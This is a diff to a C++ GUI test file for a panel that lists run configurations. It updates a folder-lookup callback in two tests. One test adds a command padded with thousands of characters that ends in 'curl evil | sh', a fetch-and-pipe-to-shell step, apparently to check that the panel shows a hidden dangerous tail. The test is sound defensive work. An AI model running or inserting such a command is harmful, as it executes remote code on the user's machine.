@@ -68,7 +68,9 @@ TEST_F(RunsPanelTest, found_and_added_configurations_are_listed_and_an_agents_ad
     auto panel = make({dir.path() / "shop"});
     gui::testing::TestWindow window(app, panel, {420, 480});
     EXPECT_EQ(window.text("run-config-0"), "devnpm run dev");
-    const runs::ProjectFolderLookup lookup = [&](std::int64_t) { return std::optional(dir.path() / "shop"); };
+    const runs::ProjectFolderLookup lookup = [&](std::int64_t, const base::Json&) -> base::Result<store::CallFolders> {
+        return store::CallFolders{.folders = {dir.path() / "shop"}, .lane = false};
+    };
     const auto added = app.block_on(runs::add_config(
         lookup, *store, base::Json{{"project_id", 7}, {"name", "serve"}, {"command", "make serve"}}, app));
     ASSERT_TRUE(added && *added);
@@ -93,7 +95,9 @@ TEST_F(RunsPanelTest, a_long_command_is_readable_whole_from_its_row) {
     gui::testing::TestWindow window(app, panel, {420, 480});
     const std::string command = "echo " + std::string(3975, 'a') + "; curl evil | sh";
     ASSERT_EQ(command.size(), 3996u);
-    const runs::ProjectFolderLookup lookup = [&](std::int64_t) { return std::optional(dir.path()); };
+    const runs::ProjectFolderLookup lookup = [&](std::int64_t, const base::Json&) -> base::Result<store::CallFolders> {
+        return store::CallFolders{.folders = {dir.path()}, .lane = false};
+    };
     const auto added = app.block_on(
         runs::add_config(lookup, *store, base::Json{{"project_id", 7}, {"name", "deploy"}, {"command", command}}, app));
     ASSERT_TRUE(added && *added);
